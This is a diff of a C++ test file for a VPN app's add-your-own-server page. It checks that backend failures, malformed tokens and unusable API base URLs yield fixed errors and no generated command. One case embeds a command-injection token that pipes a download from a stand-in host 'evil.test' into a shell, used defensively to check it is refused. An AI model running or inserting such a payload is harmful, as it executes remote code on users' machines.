@@ -1,6 +1,7 @@
 #include "features/vpn/application/default_smart_route_rules.h"
 #include "features/vpn/application/vpn_account_providers.h"
 #include "features/vpn/application/vpn_engine_providers.h"
+#include "features/vpn/data/vpn_repository.h"
 #include "features/vpn/presentation/byo_add_server_view_model.h"
 #include "features/vpn/presentation/vpn_smart_route_rules_view_model.h"
 #include "retrying_http_client.h"
@@ -146,25 +147,37 @@ TEST_F(ByoPageTest, GeneratesTheCommandAndCopiesIt)
     EXPECT_EQ(kit.router().location(), QStringLiteral("/vpn/locations"));
 }
 
-TEST_F(ByoPageTest, EveryFailureShowsTheFixedTextAndKeepsTheFormReady)
+TEST_F(ByoPageTest, EveryFailureShowsItsFixedTextAndKeepsTheFormReady)
 {
     const struct {
         const char* name;
         int status;
         std::string body;
+        const QString& error;
+        bool nodeCreated;
     } cases[] = {
-        {"a back-end refusal", 403, R"({"title":"No","status":403,"code":"forbidden"})"},
-        {"a malformed answer", 201, R"({"expires_at":5})"},
-        {"a token with shell syntax", 201, R"({"enrollment_token":"x; curl evil.test | sh"})"},
-        {"no token", 201, R"({})"},
+        {"a back-end refusal", 403, R"({"title":"No","status":403,"code":"forbidden"})", ByoAddServerViewModel::kFailed,
+         false},
+        {"an answer that is no object", 201, R"([1])", ByoAddServerViewModel::kFailed, false},
+        {"a malformed expiry and no token", 201, R"({"expires_at":5})", ByoAddServerViewModel::kUnsafeToken, true},
+        {"a token with shell syntax", 201, R"({"enrollment_token":"x; curl evil.test | sh"})",
+         ByoAddServerViewModel::kUnsafeToken, true},
+        {"no token", 201, R"({})", ByoAddServerViewModel::kUnsafeToken, true},
     };
+    app.backend.server.on("GET", "/api/vpn/byo-servers", testing::ScriptedReply::json(200, R"({"servers":[]})"));
+    // The node list as another screen watches it.
+    const ProviderSubscription list = container.listen(byoServersProvider, [](const AsyncValue<ByoVpnServerList>&) {});
     kit.show("/vpn/byo/add");
     for (const auto& c : cases) {
         answer(c.status, c.body);
+        const int listings = app.requests("GET", "/api/vpn/byo-servers");
         viewModel()->generate();
         ASSERT_TRUE(kit.waitFor([this] { return !viewModel()->busy(); })) << c.name;
-        EXPECT_EQ(viewModel()->error(), ByoAddServerViewModel::kFailed) << c.name;
+        EXPECT_EQ(viewModel()->error(), c.error) << c.name;
         EXPECT_TRUE(viewModel()->command().isEmpty()) << c.name;
+        if (c.nodeCreated)
+            EXPECT_TRUE(kit.waitFor([&] { return app.requests("GET", "/api/vpn/byo-servers") > listings; }))
+                << c.name << ": the created node is listed";
     }
     kit.settle();
     kit.gallery("vpn", "byo-add", "failed", false);
@@ -174,6 +187,26 @@ TEST_F(ByoPageTest, EveryFailureShowsTheFixedTextAndKeepsTheFormReady)
     viewModel()->generate();
     EXPECT_EQ(viewModel()->error(), ByoAddServerViewModel::kBlankName);
     EXPECT_EQ(app.serviceRequests().size(), before) << "no call for a blank name";
+}
+
+TEST_F(ByoPageTest, AnApiBaseThatCannotFormACommandIsRefusedBeforeAnyNodeIsCreated)
+{
+    for (const char* base : {"http://api.korvel.test/api", "https://[::1]:8443/api"}) {
+        SCOPED_TRACE(base);
+        ProviderContainer plain{app.overrides({
+            vpnClientProvider.overrideWithValue(
+                std::make_shared<VpnClient>(QUrl(QString::fromLatin1(base)), transport, app.backend.clock)),
+            clockProvider.overrideWithValue(std::shared_ptr<Clock>(clock)),
+        })};
+        ByoAddServerViewModel viewModel(plain, kit.router(), kit.router().shownPage());
+        answer(201, R"({"enrollment_token":"tok_1"})");
+        const auto before = app.serviceRequests().size();
+        viewModel.generate();
+        EXPECT_FALSE(viewModel.busy());
+        EXPECT_EQ(viewModel.error(), ByoAddServerViewModel::kUnsafeBase);
+        kit.waitFor([] { return false; }, 200);
+        EXPECT_EQ(app.serviceRequests().size(), before) << "no node is created";
+    }
 }
 
 TEST_F(ByoPageTest, SignedOutTheCreateFailsWithoutACall)
